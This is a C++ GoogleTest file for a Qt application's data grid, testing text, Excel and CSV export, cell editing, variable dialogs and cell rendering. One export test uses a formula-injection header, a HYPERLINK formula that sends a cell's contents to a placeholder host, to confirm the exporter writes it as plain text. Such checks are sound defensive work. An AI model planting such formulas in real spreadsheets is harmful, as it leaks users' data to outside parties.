    EXPECT_EQ(file.readAll(), QByteArray("\xEF\xBB\xBF") + QStringLiteral("时间\ta(V)\te(V)\t\r\n").toUtf8() +
                                  QByteArray("0.5000\t1.00\t\t\r\n"));
    EXPECT_EQ(SaveGridAsText(dir.filePath(QStringLiteral("no/such/folder/t.xls")), model), -1);
}

// A name a spreadsheet would run as a formula goes out as text; the numbers, negative
// ones too, stay as they are.
TEST(GridExport, HeaderCellsThatASpreadsheetWouldRunAreWrittenAsText)
{
    TGlobalsScope scope;
    QTemporaryDir dir;
    TGridModel model;
    model.SetColumns(
        {{QStringLiteral("=HYPERLINK(\"http://x.test/?\"&B3)"), QStringLiteral("0.00"), QStringLiteral("A"), false},
         {QStringLiteral("-a"), QStringLiteral("0.0"), QStringLiteral("B"), false},
         {QStringLiteral("@b"), QStringLiteral("0.0"), QStringLiteral("C"), false},
         {QStringLiteral("+c"), QStringLiteral("0.0"), QStringLiteral("D"), false},
         {QStringLiteral("d-e"), QStringLiteral("0.0"), QStringLiteral("E"), false}},
        false);
    model.Append({{0.5, -1.0, -2.0, 3.0, -4.0, 5.0}});
    const QString path = dir.filePath(QStringLiteral("t.xls"));
    ASSERT_EQ(SaveGridAsText(path, model), 1);
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(),
              QByteArray("\xEF\xBB\xBF") +
                  QStringLiteral("时间\t'=HYPERLINK(\"http://x.test/?\"&B3)\t'-a\t'@b\t'+c\td-e\t\r\n").toUtf8() +
                  QByteArray("0.5000\t-1.00\t-2.0\t3.0\t-4.0\t5.0\t\r\n"));
}

// The form's export reports each outcome once. A missing folder gives the save-error text as an
// error. A plain name gets the .xlsx extension, and an info message starts with the saved text and
// includes the row count, 2 here.
TEST(GridExport, AFailedSaveShowsTheSaveErrorAndASavedOneTheRowCount)
{
    TGlobalsScope scope;
    RealWindows windows;
    auto workbook = MakeWorkBook(windows);
    AddColumn(*workbook, QStringLiteral("A"), {{100000, 1.0}, {200000, 2.0}});
    TView* view = AddView(*workbook, QStringLiteral("g"), QStringLiteral("GRID"));
    TFGridViewForm* grid = GridOf(view);
    grid->ShowAllColumns();
    ASSERT_EQ(grid->Model()->DataRowCount(), 2);

    QTemporaryDir dir;
    // While it lives, the export writes to its `path`, as the file checks after each export show.
    SaveAs saveAs;
    TRecordingMessageSink sink;
    saveAs.path = dir.filePath(QStringLiteral("missing/t.xls"));
    grid->ExportTable();
    saveAs.path = dir.filePath(QStringLiteral("table"));
    grid->ExportTable();
    ASSERT_EQ(sink.shown.size(), 2);
    EXPECT_EQ(sink.shown[0].kind, TMsgKind::Error);
    EXPECT_EQ(sink.shown[0].text, LangTexts().USaveError);
    EXPECT_EQ(sink.shown[1].kind, TMsgKind::Info);
    EXPECT_TRUE(sink.shown[1].text.startsWith(LangTexts().frmMain_SaveOK));
    EXPECT_TRUE(sink.shown[1].text.contains(QStringLiteral("2"))) << sink.shown[1].text.toStdString();
    EXPECT_TRUE(QFile::exists(dir.filePath(QStringLiteral("table.xlsx"))));
}

// The cells of the first sheet of an Excel workbook: reference, then "n" and the
// number's text, or "s" and the string.
std::map<QString, std::pair<QString, QString>> SheetCells(const QString& path)
{
    // unzip -p writes one archive member to standard output. The wait is capped at 30 seconds, and
    // whatever was read is returned even if it timed out.
    const auto unzip = [&path](const char* member) {
        QProcess process;
        process.start(QStringLiteral("unzip"), {QStringLiteral("-p"), path, QString::fromLatin1(member)});
        process.waitForFinished(30000);
        return process.readAllStandardOutput();
    };
    // Shared strings are collected in file order, so a cell of type "s" holds an index into this
    // list.
    QStringList shared;
    QXmlStreamReader strings(unzip("xl/sharedStrings.xml"));
    while (!strings.atEnd())
        if (strings.readNext() == QXmlStreamReader::StartElement && strings.name() == QStringLiteral("t"))
            shared << strings.readElementText();
    std::map<QString, std::pair<QString, QString>> cells;
    QXmlStreamReader sheet(unzip("xl/worksheets/sheet1.xml"));
    QString ref;
    QString type;
    // Remembers the reference and type of the latest <c> element. A following <v> is read as a
    // number, or resolved through the shared strings. A <t> inside an inline-string cell gives its
    // text directly.
    while (!sheet.atEnd()) {
        if (sheet.readNext() != QXmlStreamReader::StartElement)
            continue;
        if (sheet.name() == QStringLiteral("c")) {
            ref = sheet.attributes().value(QStringLiteral("r")).toString();
            type = sheet.attributes().value(QStringLiteral("t")).toString();
        } else if (sheet.name() == QStringLiteral("v")) {
            const QString value = sheet.readElementText();
            if (type == QStringLiteral("s"))
                cells[ref] = {QStringLiteral("s"), shared.value(value.toInt())};
            else
                cells[ref] = {type.isEmpty() ? QStringLiteral("n") : type, value};
        } else if (sheet.name() == QStringLiteral("t") && type == QStringLiteral("inlineStr")) {
            cells[ref] = {QStringLiteral("s"), sheet.readElementText()};
        }
    }
    return cells;
}

// Keys 100000 and 250000 are written as 0.1 and 0.25 in the time column. B keeps 1/3 and e at full
// precision, although the shown table rounds them. C has no value at 0.25, so no C3 cell is
// written.
TEST(GridExport, AnExcelWorkbookHoldsNumbersAtFullPrecisionUnderTheirNamesAndUnits)
{
    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty())
        GTEST_SKIP() << "unzip is not installed";
    TGlobalsScope scope;
    RealWindows windows;
    auto workbook = MakeWorkBook(windows);
    AddColumn(*workbook, QStringLiteral("A"), {{100000, 1.0 / 3.0}, {250000, 2.718281828459045}});
    AddColumn(*workbook, QStringLiteral("B"), {{100000, -1234.5678901}});
    TView* view = AddView(*workbook, QStringLiteral("g"), QStringLiteral("GRID"));
    TFGridViewForm* grid = GridOf(view);
    grid->ShowAllColumns();
    ASSERT_EQ(grid->Model()->VariableCount(), 2);

    QTemporaryDir dir;
    SaveAs saveAs;
    TRecordingMessageSink sink;
    saveAs.path = dir.filePath(QStringLiteral("table"));
    grid->ExportTable();
    const QString path = dir.filePath(QStringLiteral("table.xlsx"));
    ASSERT_TRUE(QFile::exists(path));
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    // An .xlsx file is a ZIP archive, and "PK\x03\x04" is the signature a ZIP archive starts with.
    EXPECT_TRUE(file.read(4) == QByteArray("PK\x03\x04")) << "an Office Open XML workbook, not text";
    ASSERT_EQ(sink.shown.size(), 1);
    EXPECT_TRUE(sink.shown[0].text.startsWith(LangTexts().frmMain_SaveOK));

    const auto cells = SheetCells(path);
    using Cell = std::pair<QString, QString>;
    EXPECT_EQ(cells.at(QStringLiteral("A1")), Cell(QStringLiteral("s"), QStringLiteral("时间(秒)")));
    EXPECT_EQ(cells.at(QStringLiteral("B1")), Cell(QStringLiteral("s"), grid->Model()->Column(0).Header));
    EXPECT_EQ(cells.at(QStringLiteral("C1")), Cell(QStringLiteral("s"), grid->Model()->Column(1).Header));
    EXPECT_EQ(cells.at(QStringLiteral("A2")), Cell(QStringLiteral("n"), QStringLiteral("0.1")));
    EXPECT_EQ(cells.at(QStringLiteral("A3")), Cell(QStringLiteral("n"), QStringLiteral("0.25")));
    // The shown table rounds to two decimals; the workbook keeps what was measured.
    ASSERT_EQ(cells.at(QStringLiteral("B2")).first, QStringLiteral("n"));
    EXPECT_DOUBLE_EQ(cells.at(QStringLiteral("B2")).second.toDouble(), 1.0 / 3.0);
    EXPECT_DOUBLE_EQ(cells.at(QStringLiteral("B3")).second.toDouble(), 2.718281828459045);
    EXPECT_DOUBLE_EQ(cells.at(QStringLiteral("C2")).second.toDouble(), -1234.5678901);
    EXPECT_EQ(cells.count(QStringLiteral("C3")), 0u) << "no value, no cell";

    // The TAB text of the table as shown keeps a name of its own.
    auto* text = grid->findChild<QAction*>(QStringLiteral("actExportText"));
    ASSERT_TRUE(text);
    saveAs.path = dir.filePath(QStringLiteral("shown"));
    text->trigger();
    QFile shown(dir.filePath(QStringLiteral("shown.txt")));
    ASSERT_TRUE(shown.open(QIODevice::ReadOnly));
    EXPECT_TRUE(shown.readAll().contains("0.33\t"));
}

// Language index, the object name of a separator action to trigger, or empty for none, and the
// expected start of the header and exact first data row.
struct CsvLanguageCase {
    const char* name;
    int language;
    const char* pick; // the menu entry the person picks, or nothing
    const char* timeHeader;
    const char* firstRow;
};

class GridCsvExport : public ::testing::TestWithParam<CsvLanguageCase> { };

// Russian spreadsheets read ";" and decimal commas; the default follows the chosen
// language and the menu changes it; the time's unit is written as the axes write it.
TEST_P(GridCsvExport, FollowsTheLanguageAndReadsBack)
{
    const CsvLanguageCase& c = GetParam();
    TGlobalsScope scope;
    Globals().LanguageIndex = c.language;
    // Keys 500000 and 1500000 are exported as times 0.5 and 1.5.
    LoadLanguageTexts(qlxtest::sourceDir() + QStringLiteral("/resources/"), c.language);
    RealWindows windows;
    auto workbook = MakeWorkBook(windows);
    AddColumn(*workbook, QStringLiteral("A"), {{500000, 1.0 / 3.0}, {1500000, 21.5}});
    TView* view = AddView(*workbook, QStringLiteral("g"), QStringLiteral("GRID"));
    TFGridViewForm* grid = GridOf(view);
    grid->ShowAllColumns();
    if (c.pick[0] != '\0') {
        auto* action = grid->findChild<QAction*>(QString::fromLatin1(c.pick));
        ASSERT_TRUE(action);
        action->trigger();
    }
    QTemporaryDir dir;
    SaveAs saveAs;
    TRecordingMessageSink sink;
    saveAs.path = dir.filePath(QStringLiteral("run"));
    grid->ExportCsv();
    QFile file(dir.filePath(QStringLiteral("run.csv")));
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    // Restored before any assertion, so a failing ASSERT cannot leave the loaded language to later
    // tests.
    ResetLanguageTexts();
    // mid(3) drops the 3-byte byte order mark. Splitting on '\n' leaves each line's '\r', which
    // the row comparison adds back.
    const QList<QByteArray> lines = bytes.mid(3).split('\n');
    ASSERT_GE(lines.size(), 3);
    EXPECT_TRUE(QString::fromUtf8(lines[0]).startsWith(QString::fromUtf8(c.timeHeader))) << lines[0].toStdString();
    EXPECT_EQ(lines[1], QByteArray(c.firstRow) + '\r');
    // Reading the bytes back must give the exact doubles, 1/3 included. Both separator styles must
    // therefore round-trip at full precision.
    const TCsvReadResult read = ReadCsvTable(bytes);
    ASSERT_EQ(read.Problem, TCsvReadResult::TProblem::None);
    ASSERT_EQ(read.Table.Columns.size(), 2u);
    EXPECT_EQ(read.Table.Columns[0].Values, (std::vector<double>{0.5, 1.5}));
    EXPECT_EQ(read.Table.Columns[1].Values, (std::vector<double>{1.0 / 3.0, 21.5}));
}

// Language 2 defaults to ";" with decimal commas, and the other two to "," with points. Either
// default can be switched from the menu; the time header follows the language in every case.
INSTANTIATE_TEST_SUITE_P(
    Languages, GridCsvExport,
    ::testing::Values(CsvLanguageCase{"Chinese", 0, "", "时间(秒),", "0.5,0.3333333333333333"},
                      CsvLanguageCase{"English", 1, "", "Time(s),", "0.5,0.3333333333333333"},
                      CsvLanguageCase{"Russian", 2, "", "Время(с);", "0,5;0,3333333333333333"},
                      CsvLanguageCase{"RussianPickingPoints", 2, "actCsvPoint", "Время(с),", "0.5,0.3333333333333333"},
                      CsvLanguageCase{"EnglishPickingCommas", 1, "actCsvComma", "Time(s);", "0,5;0,3333333333333333"}),
    [](const auto& info) { return std::string(info.param.name); });

// ---------------------------------------------------------------------------------
// Typed values go to the time key of their row.

struct EditCase {
    // Column rows before, key edited, typed text, expected outcome and column rows after.
    const char* name;
    Rows before;
    std::uint32_t key;
    const char* text;
    TCellEdit result;
    Rows after;
};

class CellEdit : public ::testing::TestWithParam<EditCase> { };

// Builds an edited column (calculated, synced to EDITED), fills it, commits the text at the key,
// then reads every row back as (key, value) pairs.
TEST_P(CellEdit, StoresAtTheRowsKey)
{
    const EditCase& c = GetParam();
    TColumnObject column;
    TColumnInfo info;
    info.Type = kColumnTypeCalculated;
    info.VarName = QStringLiteral("E");
    info.SyncVarName = QStringLiteral("EDITED");
    column.Assign(info);
    for (const auto& [key, value] : c.before)
        column.AddItem(TDataItem{key, value, 0});
    EXPECT_EQ(CommitCellValue(column, c.key, QString::fromUtf8(c.text)), c.result);
    Rows after;
    for (const TDataItem& item : column.ReadRows(0))
        after.emplace_back(item.TimeKey, item.Value);
    EXPECT_EQ(after, c.after);
}

// A found key is overwritten, and a new key is inserted in key order. A comma reads as a decimal
// point. Empty text deletes the row at the key, or does nothing if there is none. nan, an
// overflowing 1e999 and trailing text leave the column unchanged.
INSTANTIATE_TEST_SUITE_P(
    Table, CellEdit,
    ::testing::Values(
        EditCase{"FoundKeyIsOverwritten", {{100, 1}, {300, 3}}, 100, "5", TCellEdit::Stored, {{100, 5}, {300, 3}}},
        EditCase{"EmptyColumnAppends", {}, 200, " 5 ", TCellEdit::Stored, {{200, 5}}},
        EditCase{"BeforeTheFirstInsertsAtZero",
                 {{100, 1}, {300, 3}},
                 50,
                 "5",
                 TCellEdit::Stored,
                 {{50, 5}, {100, 1}, {300, 3}}},
        EditCase{"BetweenRowsInsertsInOrder",
                 {{100, 1}, {300, 3}},
                 200,
                 "5",
                 TCellEdit::Stored,
                 {{100, 1}, {200, 5}, {300, 3}}},
        EditCase{"AfterTheLastAppends", {{100, 1}}, 400, "5", TCellEdit::Stored, {{100, 1}, {400, 5}}},
        EditCase{"CommaIsADecimalSeparator", {}, 100, "1,5", TCellEdit::Stored, {{100, 1.5}}},
        EditCase{"EmptyTextDeletes", {{100, 1}, {300, 3}}, 100, "", TCellEdit::Deleted, {{300, 3}}},
        EditCase{"EmptyTextWithoutItemDoesNothing", {{100, 1}}, 200, "", TCellEdit::Nothing, {{100, 1}}},
        EditCase{"NanIsNotANumber", {{100, 1}}, 100, "nan", TCellEdit::Nothing, {{100, 1}}},
        EditCase{"InfinityIsNotANumber", {{100, 1}}, 100, "1e999", TCellEdit::Nothing, {{100, 1}}},
        EditCase{"TrailingTextIsRefused", {{100, 1}}, 100, "2x", TCellEdit::Nothing, {{100, 1}}}),
    [](const auto& info) { return std::string(info.param.name); });

// A grid over B, A (with a gap), the user variable E and F = E*2.
class EditableGrid : public ::testing::Test {
protected:
    // Four columns: B at 0.1, 0.2 and 0.3 s; A with a gap at 0.2; the empty edited column E; and F
    // = E*2. The grid is made editable.
    void SetUp() override
    {
        workbook = MakeWorkBook(windows);
        // The merger delivers as many rows per fetch as the first column holds.
        AddColumn(*workbook, QStringLiteral("B"), {{100000, 10.0}, {200000, 20.0}, {300000, 30.0}});
        AddColumn(*workbook, QStringLiteral("A"), {{100000, 1.0}, {300000, 3.0}});
        AddColumn(*workbook, QStringLiteral("E"), {}, kColumnTypeCalculated, {}, QStringLiteral("EDITED"));
        AddColumn(*workbook, QStringLiteral("F"), {}, kColumnTypeCalculated, QStringLiteral("E*2"));
        view = AddView(*workbook, QStringLiteral("GridEditForm"), QStringLiteral("GRID"));
        grid = GridOf(view);
        grid->SetEditable(true);
    }
    // Model column of the variable with this key, which is its index plus 2, or -1 if the grid
    // does not show it.
    int ColumnOf(const QString& key) const
    {
        for (int v = 0; v < grid->Model()->VariableCount(); ++v) {
            if (grid->Model()->Column(v).Key == key)
                return v + 2;
        }
        return -1;
    }

    TGlobalsScope scope;
    RealWindows windows;
    std::unique_ptr<TWorkBook> workbook;
    TView* view = nullptr;
    TFGridViewForm* grid = nullptr;
};

// Row 1 is key 200000, where A has no value. Only E, a user variable, takes typed text. Typing "4"
// there stores 4 at 200000, F gets 8 at the same key, and the grid is reloaded to show "8.00".
TEST_F(EditableGrid, ATypedValueLandsAtItsRowsKeyAndTheFormulaFollows)
{
    TGridModel& model = *grid->Model();
    ASSERT_EQ(model.DataRowCount(), 3);
    const int e = ColumnOf(QStringLiteral("E"));
    EXPECT_FALSE(model.CanEdit(1, ColumnOf(QStringLiteral("A")))) << "only user variables take typed values";
    // Row 2 has no A value: the key still is the row's own.
    ASSERT_TRUE(model.CanEdit(1, e));
    EXPECT_TRUE(model.setData(model.index(1, e), QStringLiteral("4")));
    // Lets the workbook's recalculation and the grid reload queued by setData run before the
    // checks.
    QCoreApplication::processEvents();
    const TColumnPtr edited = workbook->FindColumn(QStringLiteral("E"));
    ASSERT_EQ(edited->RowCount(), 1);
    EXPECT_EQ(edited->GetItem(0).TimeKey, 200000u);
    const TColumnPtr formula = workbook->FindColumn(QStringLiteral("F"));
    ASSERT_EQ(formula->RowCount(), 1);
    EXPECT_EQ(formula->GetItem(0).TimeKey, 200000u);
    EXPECT_DOUBLE_EQ(formula->GetItem(0).Value, 8.0);
    // The table was reloaded with the new values.
    EXPECT_EQ(grid->Model()->CellText(1, ColumnOf(QStringLiteral("F"))), QStringLiteral("8.00"));
}

// E gets a value at 400000, beyond B's rows. After the next fetch the table has a fourth row
// holding only E. That row must refuse editing, both through CanEdit and through the item flags
// the view reads.
TEST_F(EditableGrid, ARowWithoutAnyOtherValueIsNotEdited)
{
    workbook->FindColumn(QStringLiteral("E"))->AddItem(TDataItem{400000, 7.0, 0});
    grid->ShowAllColumns();
    // The row beyond the first column's rows comes with the next fetch.
    view->FetchAll();
    TGridModel& model = *grid->Model();
    ASSERT_EQ(model.DataRowCount(), 4);
    EXPECT_FALSE(model.CanEdit(3, ColumnOf(QStringLiteral("E"))));
    EXPECT_FALSE(model.flags(model.index(3, ColumnOf(QStringLiteral("E")))).testFlag(Qt::ItemIsEditable));
}

// The chooser lists only the edited columns, E and U, all unticked. Ticking all asks to delete
// both. E is read by F, so it stays with one warning, while U, read by nothing, is deleted. The
// grid is left with B, A, E and F.
TEST_F(EditableGrid, DeletingAUserVariableAFormulaReadsIsRefused)
{
    AddColumn(*workbook, QStringLiteral("U"), {}, kColumnTypeCalculated, {}, QStringLiteral("EDITED"));
    AnsweringDialogs dialogs;
    QStringList listed;
    dialogs.answer = [&](QDialog& dialog) {
        auto& chooser = dynamic_cast<TFrmCustomGrid&>(dialog);
        for (int i = 0; i < chooser.List()->count(); ++i) {
            listed << chooser.List()->item(i)->text();
            EXPECT_EQ(chooser.List()->item(i)->checkState(), Qt::Unchecked);
        }
        chooser.AllBox()->click();
        return int(QDialog::Accepted);
    };
    TRecordingMessageSink sink;
    grid->DeleteVariables();
    EXPECT_EQ(listed, (QStringList{"NameE(E)", "NameU(U)"}));
    ASSERT_EQ(sink.shown.size(), 1);
    EXPECT_EQ(sink.shown[0].kind, TMsgKind::Warning);
    EXPECT_TRUE(sink.shown[0].text.endsWith(LangTexts().UVarNameNotbeDeleted));
    EXPECT_TRUE(workbook->ColumnExists(QStringLiteral("E")));
    EXPECT_FALSE(workbook->ColumnExists(QStringLiteral("U")));
    EXPECT_EQ(grid->Model()->VariableCount(), 4);
}

// With editing off, the chooser opens with all columns ticked, in table order B, A, E, F.
// Unticking A and E leaves two columns, B first, and the three rows stay.
TEST_F(EditableGrid, TheColumnChooserOpensWithEveryColumnTicked)
{
    grid->SetEditable(false);
    AnsweringDialogs dialogs;
    dialogs.answer = [&](QDialog& dialog) {
        auto& chooser = dynamic_cast<TFrmCustomGrid&>(dialog);
        EXPECT_TRUE(chooser.AllBox()->isChecked());
        EXPECT_EQ(chooser.Ticked(), (QStringList{"B", "A", "E", "F"}));
        chooser.List()->item(1)->setCheckState(Qt::Unchecked);
        chooser.List()->item(2)->setCheckState(Qt::Unchecked);
        return int(QDialog::Accepted);
    };
    grid->ChooseColumns();
    ASSERT_EQ(grid->Model()->VariableCount(), 2);
    EXPECT_EQ(grid->Model()->Column(0).Header, QStringLiteral("NameB(V)"));
    EXPECT_EQ(grid->Model()->DataRowCount(), 3);
}

// ---------------------------------------------------------------------------------

struct AddCase {
    // `text` points at the expected language text. When null, the expected text is the name-rule
    // text, unless `ok` says the input is accepted.
    const char* name;
    const char* varName;
    const char* caption;
    QString TLanguageTexts::*text; // null: the rule text, or accepted when `ok`
    bool ok;
};

class AddVariableChecks : public ::testing::TestWithParam<AddCase> { };

// The dialog's checks run in order, and only the first failure is shown, always as an error. An
// accepted input shows nothing.
TEST_P(AddVariableChecks, TheFirstFailingCheckSpeaks)
{
    const AddCase& c = GetParam();
    TGlobalsScope scope;
    RealWindows windows;
    auto workbook = MakeWorkBook(windows);
    AddColumn(*workbook, QStringLiteral("SPEED"));
    TFrmGridCol dialog(*workbook);
    dialog.VarNameEdit()->setText(QString::fromUtf8(c.varName));
    dialog.NameEdit()->setText(QString::fromUtf8(c.caption));
    TRecordingMessageSink sink;
    EXPECT_EQ(dialog.CheckInput(), c.ok);
    if (c.ok) {
        EXPECT_TRUE(sink.shown.isEmpty());
        return;
    }
    ASSERT_EQ(sink.shown.size(), 1);
    EXPECT_EQ(sink.shown[0].kind, TMsgKind::Error);
    EXPECT_EQ(sink.shown[0].text, c.text ? LangTexts().*(c.text) : VarNameRuleText());
}

// The existing name is found regardless of case, and before the empty caption is reported. "1A"
// and "count@x" both fail the name rule. " v_2 " is accepted once trimmed.
INSTANTIATE_TEST_SUITE_P(
    InOrder, AddVariableChecks,
    ::testing::Values(AddCase{"EmptyVariableFirst", "  ", "", &TLanguageTexts::UDataSaveToColumn_Varname, false},
                      AddCase{"ExistingVariableBeforeEmptyName", "speed", "",
                              &TLanguageTexts::UDataSaveToColumn_VarnameExist, false},
                      AddCase{"EmptyName", "v2", " ", &TLanguageTexts::UDataSaveToColumn_name, false},
                      AddCase{"NumberName", "12", "n", &TLanguageTexts::UVarNameNotAllNumber, false},
                      AddCase{"NameNoFormulaReads", "1A", "n", nullptr, false},
                      AddCase{"KeyPrefix", "count@x", "n", nullptr, false},
                      AddCase{"Accepted", " v_2 ", "n", nullptr, true}),
    [](const auto& info) { return std::string(info.param.name); });

// The add dialog is answered with " mass ", a caption, the unit kg and decimals index 1. The
// result must be an edited column MASS with format "0.0" and no formula. It must also appear in
// the grid as a user-edited column headed caption(unit).
TEST(AddVariable, MakesAnEditedColumnAndShowsEveryColumn)
{
    TGlobalsScope scope;
    RealWindows windows;
    auto workbook = MakeWorkBook(windows);
    AddColumn(*workbook, QStringLiteral("A"), {{100000, 1.0}});
    TView* view = AddView(*workbook, QStringLiteral("g"), QStringLiteral("GRID"));
    TFGridViewForm* grid = GridOf(view);
    grid->SetEditable(true);
    AnsweringDialogs dialogs;
    dialogs.answer = [](QDialog& dialog) {
        auto& add = dynamic_cast<TFrmGridCol&>(dialog);
        EXPECT_EQ(add.UnitEdit()->itemText(2), QStringLiteral("μA"));
        add.VarNameEdit()->setText(QStringLiteral(" mass "));
        add.NameEdit()->setText(QStringLiteral("质量"));
        add.UnitEdit()->setEditText(QStringLiteral("kg"));
        add.DecimalsBox()->setCurrentIndex(1);
        return int(QDialog::Accepted);
    };
    grid->AddVariable();
    const TColumnPtr mass = workbook->FindColumn(QStringLiteral("MASS"));
    ASSERT_TRUE(mass);
    const TColumnInfo info = mass->Info();
    EXPECT_EQ(info.Type, kColumnTypeCalculated);
    EXPECT_EQ(info.VarName, QStringLiteral("MASS"));
    EXPECT_EQ(info.SyncVarName, QStringLiteral("EDITED"));
    EXPECT_EQ(info.FormatStr, QStringLiteral("0.0"));
    EXPECT_TRUE(info.Formula.isEmpty());
    ASSERT_EQ(grid->Model()->VariableCount(), 2);
    EXPECT_EQ(grid->Model()->Column(1).Header, QStringLiteral("质量(kg)"));
    EXPECT_TRUE(grid->Model()->Column(1).UserEdited);
}

namespace {

// Text to draw, cell size, a point size (0 keeps the application font) and a device resolution (0
// keeps the image's default).
struct CellTextCase {
    const char* text;
    int width;
    int height;
    int pointSize; // 0: the application's font
    int dpi = 0;   // 0: the screen's resolution
};

// Prints a case as its text, cell size, point size and resolution.
void PrintTo(const CellTextCase& c, std::ostream* out)
{
    *out << '"' << c.text << "\" in " << c.width << 'x' << c.height << " at " << c.pointSize << "pt, " << c.dpi
         << " dpi";
}

class GridCellText : public ::testing::TestWithParam<CellTextCase> { };

// The cell's text drawn from the shaped-once glyphs must give the pixels of the
// text laid out by the painter, for numbers and for what takes the general path.
TEST_P(GridCellText, GivesThePixelsOfTheTextLaidOutAfresh)
{
    // Each image is 8 pixels wider and 6 taller than the cell, which sits at (3, 2), so ink
    // falling outside the cell is compared too.
    const CellTextCase& c = GetParam();
    QFont font = QApplication::font();
    if (c.pointSize > 0)
        font.setPointSize(c.pointSize);
    const QString text = QString::fromUtf8(c.text);
    const QRect cell(3, 2, c.width, c.height);
    const auto paint = [&](bool cached) {
        QImage image(c.width + 8, c.height + 6, QImage::Format_RGB32);
        image.fill(Qt::white);
        if (c.dpi > 0) {
            // Dots per metre is dots per inch divided by 0.0254 metres; 300 dpi gives 11811.
            image.setDotsPerMeterX(qRound(c.dpi / 0.0254));
            image.setDotsPerMeterY(qRound(c.dpi / 0.0254));
        }
        QPainter painter(&image);
        painter.setFont(font);
        painter.setPen(Qt::black);
        if (cached) {
            TGridCellText cellText;
            // Twice: the second draw uses what the first one measured.
            cellText.Draw(painter, cell, text);
            // The image is blanked between the two draws, so only the second draw, which reuses
            // the first one's measurements, is compared.
            painter.fillRect(image.rect(), Qt::white);
            cellText.Draw(painter, cell, text);
        } else {
            // The reference: the painter laying out the text centred on one line in the same cell.
            painter.drawText(cell, Qt::AlignCenter | Qt::TextSingleLine, text);
        }
        return image;
    };
    const QImage laidOut = paint(false);
    const QImage cached = paint(true);
    EXPECT_EQ(cached, laidOut);
    // The case draws something, so the comparison means something.
    if (!text.isEmpty()) {
        QImage blank(laidOut.size(), QImage::Format_RGB32);
        blank.fill(Qt::white);
        EXPECT_NE(laidOut, blank);
    }
}

// The cases cover digits, signs, exponents, a time text and a decimal comma. They vary cell sizes
// and point sizes, and include a cell narrower than its text and one shorter than the font.
INSTANTIATE_TEST_SUITE_P(Texts, GridCellText,
                         ::testing::Values(CellTextCase{"1", 80, 16, 0}, CellTextCase{"30000", 80, 16, 0},
                                           CellTextCase{"-0.841", 80, 16, 0}, CellTextCase{"1.2345E-05", 80, 16, 0},
                                           CellTextCase{"-1.7e+308", 81, 17, 0}, CellTextCase{"12:30:05", 79, 16, 0},
                                           CellTextCase{"3,1416", 80, 15, 0}, CellTextCase{"-7.77", 80, 16, 13},
                                           CellTextCase{"1.11", 80, 16, 7}, CellTextCase{"0.000", 33, 16, 0},
                                           // Taller than the cell: cut at its edges.
                                           CellTextCase{"98.76", 80, 8, 20},
                                           // A device of another resolution (a printer's) has the font scaled to it.
                                           CellTextCase{"-0.841", 200, 60, 0, 300},
                                           // Wider than the cell, not numbers, empty: the general path.
                                           CellTextCase{"123456789012345678901234567890", 40, 16, 0},
                                           CellTextCase{"电压", 80, 16, 0}, CellTextCase{"n/a", 80, 16, 0},
                                           CellTextCase{"", 80, 16, 0}));

} // namespace
